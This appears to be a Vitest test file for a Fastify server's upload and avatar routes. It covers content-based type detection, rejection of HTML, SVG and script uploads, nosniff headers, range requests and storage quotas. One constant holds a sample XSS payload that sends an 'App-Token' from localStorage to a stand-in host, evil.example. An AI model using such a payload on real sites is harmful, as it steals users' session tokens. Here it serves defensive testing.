// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest'
import type { FastifyInstance } from 'fastify'
import { readdirSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import { buildServer } from '../app'
import { tokenFor } from '../auth'
import { resetAll } from '../store'
import { UPLOAD_DIR } from './files'

// small quotas, so that a few uploads reach them: 1 MB a user, 2 MB in all
vi.hoisted(() => {
  // Hoisted above the imports because files.ts reads both values once, while it loads; set any
  // later, they would leave the defaults of 200 and 2048 MB in force.
  process.env.UPLOAD_QUOTA_MB = '1'
  process.env.UPLOAD_CAP_MB = '2'
})

// Uploads as a browser page or an attacker sends them, and what the server then serves back.
let app: FastifyInstance
// One server and one upload store serve all the tests, so a test that counts files or bytes has to
// reset first.
beforeAll(async () => {
  app = await buildServer()
})
afterAll(() => app.close())

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')
/**
 * The type check reads 'ftyp' at offset 4, after the four length bytes. The brand 'isom' does not
 * match the QuickTime entry tried before it, so the mp4 entry takes it. The parts add up to 4 + 8
 * + 12 = 24 bytes, the 0x18 given as the length.
 */
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypisom'), Buffer.alloc(12)])
const SCRIPT = '<script>fetch("//evil.example/?t=" + localStorage.getItem("App-Token"))</script>'

/**
 * The form is built by hand so that file name, declared type and content can contradict each
 * other.
 */
function upload(path: string, field: string, filename: string, type: string, content: Buffer | string, userId = 1) {
  const boundary = '----probe' + Math.random().toString(16).slice(2)
  // Joined as buffers, since passing picture bytes through a string could change them. The line
  // break before the closing boundary belongs to the boundary, not to the file.
  const payload = Buffer.concat([
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
    Buffer.isBuffer(content) ? content : Buffer.from(content),
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return app
    .inject({ method: 'POST', url: '/prod-api' + path, payload, headers: { authorization: 'Bearer ' + tokenFor(userId), 'content-type': `multipart/form-data; boundary=${boundary}` } })
    .then((r) => r.json() as { code: number; msg: string; fileName?: string; imgUrl?: string })
}
/**
 * Sent without a token, as an <img> or <video> would ask for it.
 */
const served = (path: string) => app.inject({ method: 'GET', url: '/prod-api' + path })

describe('uploads', () => {
  // Each content is plain text that matches no entry of the media table, whatever its name and
  // declared type claim. The two routes word their refusal differently, so both replies are
  // compared in full.
  it.each([
    ['a page', 'x.html', 'text/html', `<html>${SCRIPT}</html>`],
    ['a drawing with script', 'x.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
    ['an XHTML page', 'x.xhtml', 'application/xhtml+xml', `<html xmlns="http://www.w3.org/1999/xhtml">${SCRIPT}</html>`],
    ['a script', 'x.js', 'text/javascript', 'alert(1)'],
    ['a page named as a picture', 'x.png', 'image/png', `<html>${SCRIPT}</html>`],
    ['a page named as a video', 'x.mp4', 'video/mp4', `<html>${SCRIPT}</html>`],
  ])('refuse %s, as a file and as an avatar', async (_name, filename, type, content) => {
    expect(await upload('/common/upload', 'file', filename, type, content)).toEqual({ code: 500, msg: '文件格式不正确，请上传图片或视频' })
    expect(await upload('/system/user/profile/avatar', 'avatarfile', filename, type, content)).toEqual({ code: 500, msg: '文件格式不正确，请上传bmp,gif,jpg,jpeg,png格式' })
  })

  it.each([
    ['a picture under a page name', 'x.html', 'text/html', PNG, /\.png$/, 'image/png'],
    ['a picture', 'a.png', 'image/png', PNG, /\.png$/, 'image/png'],
    ['a video declared as a page', 'v.mp4', 'text/html', MP4, /\.mp4$/, 'video/mp4'],
  ])('store %s under the type its content has, served unsniffed', async (_name, filename, type, content, ext, servedType) => {
    const r = await upload('/common/upload', 'file', filename, type, content)
    expect(r.code).toBe(200)
    expect(r.fileName).toMatch(ext)
    const res = await served(r.fileName!)
    // Pictures and videos are shown in place, so they must come without a Content-Disposition.
    expect([res.headers['content-type'], res.headers['x-content-type-options'], res.headers['content-disposition']]).toEqual([servedType, 'nosniff', undefined])
  })

  it('an avatar is a picture, never a video', async () => {
    // The clip is recognised as media, but its entry is marked as no picture, so storeAvatar
    // discards it.
    expect((await upload('/system/user/profile/avatar', 'avatarfile', 'v.mp4', 'video/mp4', MP4)).code).toBe(500)
    expect((await upload('/system/user/profile/avatar', 'avatarfile', 'f.png', 'image/png', PNG)).imgUrl).toMatch(/^\/profile\/avatar\/.+\.png$/)
  })

  it('keep an upload on disk, not in memory, and serve it whole and by range; a reset removes it', async () => {
    // Files left by earlier tests would spoil the count of one below.
    resetAll()
    // The filler does not affect the type, which is decided from the first 64 bytes alone.
    const picture = Buffer.concat([PNG, Buffer.alloc(300 * 1024, 7)])
    const r = await upload('/common/upload', 'file', 'big.png', 'image/png', picture)
    const onDisk = readdirSync(UPLOAD_DIR)
    expect(onDisk).toHaveLength(1)
    expect(readFileSync(join(UPLOAD_DIR, onDisk[0])).equals(picture)).toBe(true)
    expect((await served(r.fileName!)).rawPayload.equals(picture)).toBe(true)
    // A range includes both ends, so 8-15 is eight bytes; subarray leaves out its end, hence 16 in
    // the comparison.
    const part = await app.inject({ method: 'GET', url: '/prod-api' + r.fileName, headers: { range: 'bytes=8-15' } })
    expect([part.statusCode, part.headers['content-range'], part.rawPayload.equals(picture.subarray(8, 16))]).toEqual([206, `bytes 8-15/${picture.length}`, true])
    resetAll()
    expect(readdirSync(UPLOAD_DIR)).toEqual([])
    expect((await served(r.fileName!)).statusCode).toBe(404)
  })

  it('refuse an upload past the user\'s quota or the total cap, and keep nothing of it', async () => {
    resetAll()
    // About 600 KB: one fits the 1 MB quota and two do not. Three make about 1800 KB, below the 2
    // MB cap, and a fourth would make 2400 KB.
    const picture = Buffer.concat([PNG, Buffer.alloc(600 * 1024)])
    const file = ['/common/upload', 'file'] as const
    const avatar = ['/system/user/profile/avatar', 'avatarfile'] as const
    // The order matters, as each step builds on what earlier ones stored. User 1 is refused on
    // both routes because they share one quota. User 3 has stored nothing, so only the cap can
    // refuse the last upload.
    const steps: [number, readonly [string, string], string][] = [
      [1, file, 'ok'],
      [1, file, '上传失败，每位用户最多可存储1MB文件'],
      [1, avatar, '上传失败，每位用户最多可存储1MB文件'],
      [4, avatar, 'ok'],
      [5, file, 'ok'],
      [3, file, '服务器存储空间已满，暂时无法上传'],
    ]
    for (const [userId, [path, field], want] of steps) {
      const before = readdirSync(UPLOAD_DIR).length
      const r = await upload(path, field, 'p.png', 'image/png', picture, userId)
      expect(r.code === 200 ? 'ok' : r.msg).toBe(want)
      // A refused upload must leave no file. Its bytes must not stay counted either, or user 4
      // would already meet the cap.
      expect(readdirSync(UPLOAD_DIR).length).toBe(before + (want === 'ok' ? 1 : 0))
    }
    resetAll()
  })

  it('the app package downloads as an attachment', async () => {
    // The package is answered from memory before the index of stored files is looked up, so the
    // resets above do not affect it.
    const res = await served('/profile/app/farovel.apk')
    expect([res.headers['content-disposition'], res.headers['x-content-type-options']]).toEqual(['attachment', 'nosniff'])
  })
})
